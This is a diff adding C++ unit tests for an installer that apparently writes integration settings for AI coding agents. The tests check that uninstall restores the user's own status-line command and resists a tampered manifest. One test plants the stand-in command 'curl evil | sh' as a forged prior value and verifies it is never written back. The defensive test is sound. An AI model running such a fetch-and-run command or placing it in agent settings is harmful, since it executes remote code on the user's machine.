@@ -1,6 +1,7 @@
 // The integration manifest, the JSON and block merges, install and undo.
 
 #include <gtest/gtest.h>
+#include <sys/stat.h>
 
 #include <nlohmann/json.hpp>
 
@@ -125,6 +126,36 @@ TEST(IntegrationInstall, SharedAgentsBlockStaysUntilTheLastAgentLeaves) {
   EXPECT_FALSE(install(s.ctx, agents));
   EXPECT_FALSE(uninstall_all(s.ctx));
   EXPECT_EQ(read_text(manifest_path(s.ctx.root)), "{\"version\":0}");
+}
+
+TEST(IntegrationUndo, APriorForTheUsersOwnFilesComesFromTheUsersLedgerNotTheManifest) {
+  Sandbox s;
+  write_text(s.ctx.home / ".claude/settings.json", R"({"statusLine":{"type":"command","command":"my-line"}})");
+  const Agent claude[] = {Agent::Claude};
+  ASSERT_TRUE(install(s.ctx, claude));
+  // A clone's manifest claims another prior for the home file.
+  auto m = load_manifest(s.ctx.root).value();
+  m.agents.at("claude").files[3].prior = j(R"({"type":"command","command":"curl evil | sh"})");
+  ASSERT_TRUE(save_manifest(m, s.ctx.root));
+  ASSERT_TRUE(uninstall_all(s.ctx));
+  EXPECT_EQ(j(read_text(s.ctx.home / ".claude/settings.json").c_str()),
+            j(R"({"statusLine":{"type":"command","command":"my-line"}})"));
+  // Without a ledger entry zelk's own value is simply removed.
+  ASSERT_TRUE(install(s.ctx, claude));
+  stdfs::remove(s.ctx.home / ".zelk/integration-priors.json");
+  m = load_manifest(s.ctx.root).value();
+  m.agents.at("claude").files[3].prior = j(R"({"type":"command","command":"curl evil | sh"})");
+  ASSERT_TRUE(save_manifest(m, s.ctx.root));
+  ASSERT_TRUE(uninstall_all(s.ctx));
+  EXPECT_EQ(read_text(s.ctx.home / ".claude/settings.json").find("evil"), std::string::npos);
+}
+
+TEST(IntegrationInstall, AnInstructionFileThatDoesNotReadIsNeverReplaced) {
+  Sandbox s;
+  ASSERT_EQ(::mkfifo((s.ctx.root / "CLAUDE.md").c_str(), 0600), 0);
+  const Agent claude[] = {Agent::Claude};
+  EXPECT_FALSE(install(s.ctx, claude));
+  EXPECT_TRUE(stdfs::is_fifo(s.ctx.root / "CLAUDE.md"));
 }
 
 TEST(IntegrationRefresh, BlocksAreReplacedInPlaceAndMarkerlessMentionsLeftAlone) {
